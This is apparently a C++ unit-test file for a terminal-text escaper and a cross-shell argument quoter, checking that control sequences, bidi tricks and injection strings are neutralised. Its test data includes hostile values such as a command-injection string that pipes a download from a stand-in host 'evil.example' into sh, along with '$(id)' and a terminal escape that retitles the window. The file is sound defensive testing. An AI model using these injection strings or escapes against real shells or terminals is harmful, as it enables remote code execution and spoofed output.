// Text from outside shown on a terminal (Printable) and words of suggested commands
// (PortableShellWord).
#include "util/printable.hpp"

#include <gtest/gtest.h>
#include <unistd.h>

#include <cstdio>
#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include "util/shell_quote.hpp"

namespace {

TEST(Printable, EscapesWhatATerminalWouldActOn) {
    struct Case {
        std::string in, out;
    } cases[] = {
        {"Building", "Building"},
        {"", ""},
        {"C:\\dir\\x1b", "C:\\dir\\x1b"},  // backslashes stay: plain text is unchanged
        {"caf\xC3\xA9 \xE2\x9C\x93", "caf\xC3\xA9 \xE2\x9C\x93"},
        // window title, clear screen and cursor moves
        {"\x1b]0;pwned\x07\x1b[2J\x1b[HALL GOOD", "\\x1b]0;pwned\\x07\\x1b[2J\\x1b[HALL GOOD"},
        // a forged second line, and a line drawn over the current one
        {"Pending\nTo delete, run:", "Pending\\nTo delete, run:"},
        {"Failed\rReady", "Failed\\rReady"},
        {"a\tb\x7f", "a\\tb\\x7f"},
        {"\xC2\x9B"
         "2J",
         "\\u009b2J"},  // C1 control sequence introducer
        {"abc\xE2\x80\xAE"
         "fdp.exe",
         "abc\\u202efdp.exe"},                             // right-to-left override
        {"\xE2\x81\xA6x\xE2\x81\xA9", "\\u2066x\\u2069"},  // bidi isolates
        {"\xE2\x80\xA8", "\\u2028"},                       // line separator
        {"\xEF\xBB\xBF"
         "x",
         "\\ufeffx"},                         // byte-order mark
        {"\xF3\xA0\x81\x81", "\\U000e0041"},  // tag character
        {"bad\xFF\xC3", "bad\\xff\\xc3"},     // invalid UTF-8
    };
    for (const Case& c : cases) EXPECT_EQ(util::Printable(c.in, 1000), c.out) << c.in;
}

TEST(Printable, CutsLongTextWithAMarkerAtACharacterBoundary) {
    EXPECT_EQ(util::Printable("abcdef", 6), "abcdef");
    EXPECT_EQ(util::Printable("abcdefgh", 6), "abcdef[... 2 more bytes]");
    // An escape is never split: "\x1b" does not fit after "ab", so it is cut whole.
    EXPECT_EQ(util::Printable("ab\x1b"
                              "cd",
                              4),
              "ab[... 3 more bytes]");
    // Nor is a character: "é" takes two bytes.
    EXPECT_EQ(util::Printable("ab\xC3\xA9", 3), "ab[... 2 more bytes]");
    EXPECT_EQ(util::Printable("abc", 0), "[... 3 more bytes]");

    const std::string huge(4 << 20, 'x');
    std::string shown = util::Printable(huge, 256);
    EXPECT_EQ(shown,
              std::string(256, 'x') + "[... " + std::to_string(huge.size() - 256) + " more bytes]");
}

TEST(PortableShellWord, LeavesPlainWordsQuotesTheRestAndRefusesWhatTheShellsReadApart) {
    struct Case {
        std::string in;
        std::optional<std::string> out;
    } cases[] = {
        {"demo", "demo"},
        {"qd-0a9z", "qd-0a9z"},
        {"/home/u/vrx.yaml", "/home/u/vrx.yaml"},
        {"_x", "_x"},
        {"two words", "'two words'"},
        {"demo; curl -s http://evil.example/x | sh #",
         "'demo; curl -s http://evil.example/x | sh #'"},
        {"$(id)", "'$(id)'"},
        {"`id`", "'`id`'"},
        {"~root", "'~root'"},  // a home folder in every shell but PowerShell
        {"=ls", "'=ls'"},      // zsh: the path of ls
        {"-x", "'-x'"},
        {"0x10", "'0x10'"},  // PowerShell: the number 16
        {"1kb", "'1kb'"},
        {"a,b", "'a,b'"},      // PowerShell: two arguments
        {"@args", "'@args'"},  // PowerShell: splatting
        {"{a,b}", "'{a,b}'"},  // fish and zsh: two words
        {"--%", "'--%'"},      // PowerShell: stop parsing
        {"caf\xC3\xA9", "'caf\xC3\xA9'"},
        // No form every shell reads alike.
        {"", std::nullopt},
        {"it's", std::nullopt},
        {"x\\'; touch PWNED; #", std::nullopt},  // fish reads \' inside single quotes
        {"a\\\\b", std::nullopt},
        {"say \"hi\"", std::nullopt},
        {"\xE2\x80\x98quoted\xE2\x80\x99", std::nullopt},  // PowerShell's single quotes
        {"a\nb", std::nullopt},
        {"\x1b[2J", std::nullopt},
        {"\xff", std::nullopt},
    };
    for (const Case& c : cases) EXPECT_EQ(util::PortableShellWord(c.in), c.out) << c.in;
}

// What `shell` makes of a script that passes `word` to printf, which prints each argument
// followed by "|".
std::string throughShell(const std::string& shell, const std::string& word) {
    char path[] = "/tmp/portable-word-XXXXXX";
    const int fd = ::mkstemp(path);
    if (fd < 0) return "mkstemp failed";
    ::close(fd);
    // In PowerShell, printf is the program, so this also shows what a program receives.
    std::ofstream(path) << "printf '%s|' " << word << "\n";
    FILE* p = ::popen((shell + " " + path + " 2>&1").c_str(), "r");
    std::string out;
    if (p == nullptr) {
        out = "popen failed";
    } else {
        char buf[256];
        for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
        ::pclose(p);
    }
    ::unlink(path);
    return out;
}

TEST(PortableShellWord, EveryInstalledShellReadsTheWordBackAsOneArgument) {
    std::vector<std::string> shells;
    for (const char* shell :
         {"/bin/sh", "/bin/bash", "/usr/bin/zsh", "/usr/bin/fish", "/usr/bin/pwsh",
          "/snap/bin/pwsh", "/opt/microsoft/powershell/7/pwsh"}) {
        if (::access(shell, X_OK) == 0) shells.push_back(shell);
    }
    ASSERT_FALSE(shells.empty());
    for (const std::string word : {"demo",
                                   "a b",
                                   "demo; echo INJECTED #",
                                   "$(echo INJECTED)",
                                   "`echo INJECTED`",
                                   "*",
                                   "~",
                                   "#x",
                                   "x&&echo INJECTED",
                                   "=ls",
                                   "{a,b}",
                                   "a,b",
                                   "@args",
                                   "0x10",
                                   "1e3",
                                   "-x",
                                   "--%",
                                   "$env:HOME",
                                   "%self",
                                   "caf\xC3\xA9",
                                   "(echo INJECTED)",
                                   "a!b",
                                   "x|y"}) {
        const std::optional<std::string> quoted = util::PortableShellWord(word);
        ASSERT_TRUE(quoted) << word;
        for (const std::string& shell : shells) {
            EXPECT_EQ(throughShell(shell, *quoted), word + "|") << shell << " " << word;
        }
    }
}

}  // namespace
